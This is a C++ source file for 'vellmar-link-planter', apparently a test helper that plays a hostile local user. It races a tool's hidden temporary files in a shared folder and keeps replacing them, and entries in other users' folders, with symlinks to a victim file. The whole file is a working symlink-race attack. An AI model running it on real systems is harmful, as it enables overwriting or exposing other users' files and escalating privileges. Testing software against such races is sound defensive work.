// vellmar-link-planter FOLDER VICTIM NAME [UID]: another user in a folder the tools write into,
// trying to turn their temporary files against a victim file. Until SIGTERM it watches FOLDER and
// puts, in place of every hidden entry it did not make, a link to VICTIM: a file is replaced by
// the link; a folder is renamed aside and replaced by a link to a folder of its own that holds,
// under NAME, a link to VICTIM; and inside another user's folder it tries the same, where that
// folder lets it in. Started by root with UID, it becomes that user first. It prints "ready" once
// it watches, and at the end how many entries it replaced.
#include <dirent.h>
#include <grp.h>
#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <cstdio>
#include <cstdlib>
#include <string>

namespace {

std::atomic<bool> stopping{false};

extern "C" void noteStop(int)
{
    stopping = true;
}

constexpr const char* ownPrefix = ".planter-"; // the planter's own entries, left alone

struct Planter {
    std::string victim;
    std::string name;
    std::string decoy; // a folder holding NAME, a link to the victim
    long swaps = 0;
    long made = 0;

    std::string fresh(const std::string& folder)
    {
        return folder + "/" + ownPrefix + std::to_string(getpid()) + "-" + std::to_string(made++);
    }

    // Puts a link to target in place of folder/entry, in one rename where the entry is a file.
    void replace(const std::string& folder, const std::string& entry, bool isFolder)
    {
        const std::string path = folder + "/" + entry;
        if (isFolder) {
            if (rename(path.c_str(), fresh(folder).c_str()) != 0)
                return;
            if (symlink(decoy.c_str(), path.c_str()) == 0)
                ++swaps;
            return;
        }
        const std::string link = fresh(folder);
        if (symlink(victim.c_str(), link.c_str()) != 0)
            return;
        if (rename(link.c_str(), path.c_str()) == 0)
            ++swaps;
        else
            unlink(link.c_str());
    }

    void sweep(const std::string& folder, int depth)
    {
        DIR* listing = opendir(folder.c_str());
        if (listing == nullptr)
            return;
        while (const dirent* entry = readdir(listing)) {
            const std::string entryName = entry->d_name;
            if (entryName == "." || entryName == ".." || entryName.starts_with(ownPrefix))
                continue;
            // At the top only the tools' hidden temporary entries; inside their folders, anything.
            if (depth == 0 && !entryName.starts_with("."))
                continue;
            struct stat status {};
            const std::string path = folder + "/" + entryName;
            if (lstat(path.c_str(), &status) != 0 || S_ISLNK(status.st_mode))
                continue;
            // A stranger's folder is tried from inside too, where its mode lets the planter in.
            if (S_ISDIR(status.st_mode) && depth == 0 && status.st_uid != geteuid())
                sweep(path, depth + 1);
            replace(folder, entryName, S_ISDIR(status.st_mode));
        }
        closedir(listing);
    }
};

bool becomeUser(const char* id)
{
    const long user = std::strtol(id, nullptr, 10);
    return setgroups(0, nullptr) == 0 && setgid(gid_t(user)) == 0 && setuid(uid_t(user)) == 0;
}

} // namespace

int main(int argc, char** argv)
{
    if (argc != 4 && argc != 5) {
        std::fprintf(stderr, "usage: vellmar-link-planter FOLDER VICTIM NAME [UID]\n");
        return 2;
    }
    struct sigaction action {};
    action.sa_handler = noteStop;
    sigaction(SIGTERM, &action, nullptr);
    if (argc == 5 && !becomeUser(argv[4])) {
        std::perror("vellmar-link-planter: cannot become the other user");
        return 1;
    }
    Planter planter;
    const std::string folder = argv[1];
    planter.victim = argv[2];
    planter.name = argv[3];
    planter.decoy = folder + "/" + ownPrefix + "decoy";
    if (mkdir(planter.decoy.c_str(), 0755) != 0
        || symlink(planter.victim.c_str(), (planter.decoy + "/" + planter.name).c_str()) != 0) {
        std::perror("vellmar-link-planter: cannot make its decoy folder");
        return 1;
    }
    std::printf("ready\n");
    std::fflush(stdout);
    while (!stopping)
        planter.sweep(folder, 0);
    std::printf("%ld swaps\n", planter.swaps);
    return 0;
}
